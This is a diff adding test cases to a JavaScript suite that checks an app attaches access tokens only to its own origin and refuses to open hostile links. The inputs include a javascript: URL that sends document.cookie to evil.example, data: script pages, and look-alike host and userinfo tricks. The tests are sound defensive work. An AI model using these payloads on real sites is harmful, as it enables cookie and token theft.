@@ -37,6 +37,26 @@ describe('authorised address', () => {
   ])('%s', (_name, address, auth, expected) => {
     expect(authorisedAddress(address, auth)).toBe(expected);
   });
+
+  // Scheme, host and port all count, and the fields go where the page's server receives them.
+  it.each([
+    ['a script', `javascript:fetch('//evil.example/'+document.cookie)//${own}/seat`, undefined],
+    ['a data page', `data:text/html,<a href="${own}/seat">`, undefined],
+    ['the app service’s loopback address on another port', 'http://127.0.0.1:1/x', undefined],
+    ['the library’s host on another port', 'http://yuyue.localhost:1/x', undefined],
+    ['the library’s host over another scheme', 'https://yuyue.localhost:8730/x', undefined],
+    ['the library’s origin as the user name of another host', 'http://yuyue.localhost:8730@evil.example/x', undefined],
+    ['a look-alike host', 'http://yuyue.localhost.evil.example:8730/x', undefined],
+    ['a look-alike port', 'http://yuyue.localhost:87301/x', undefined],
+    ['a backslash, which the browser reads as a slash on the library’s host', 'http://yuyue.localhost:8730\\@evil.example/x', `${own}/@evil.example/x?&accessToken=AT&token=AT`],
+    ['capitals, as the browser writes them', 'HTTP://YUYUE.LOCALHOST:8730/seat', `${own}/seat?&accessToken=AT&token=AT`],
+    ['a fragment without a query', `${own}/seat#top`, `${own}/seat?&accessToken=AT&token=AT#top`],
+    ['a fragment that looks like a query', `${own}/seat?x=1#/route?y=2`, `${own}/seat?x=1&accessToken=AT&token=AT#/route?y=2`],
+  ])('%s', (_name, address, expected) => {
+    const link = authorisedAddress(address, { accessToken: 'AT' });
+    if (expected) expect(link).toBe(expected);
+    else expect(link).not.toContain('AT');
+  });
 });
 
 describe('authorised link opening', () => {
@@ -49,6 +69,17 @@ describe('authorised link opening', () => {
     await openAuthorisedLink(address, type);
     expect(topScreen()?.route).toBe(route);
     expect(lastQuery(param)).toBe(expected);
+  });
+
+  it.each([
+    ['a script', 'javascript:alert(document.cookie)//https://example.org/'],
+    ['a scanned script that holds a web address', 'javascript://x/%0Aalert(1)//https://ab'],
+    ['a data page', 'data:text/html,<script>alert(1)</script>'],
+    ['an address without a scheme', '//example.org/page'],
+  ])('opens nothing and asks nothing for %s', async (_name, address) => {
+    await openAuthorisedLink(address, 1);
+    expect(openRoutes()).toEqual(['pages/tabBar/index/index']);
+    expect(fake.calls).toEqual([]);
   });
 
   it('replaces the current screen when asked', async () => {
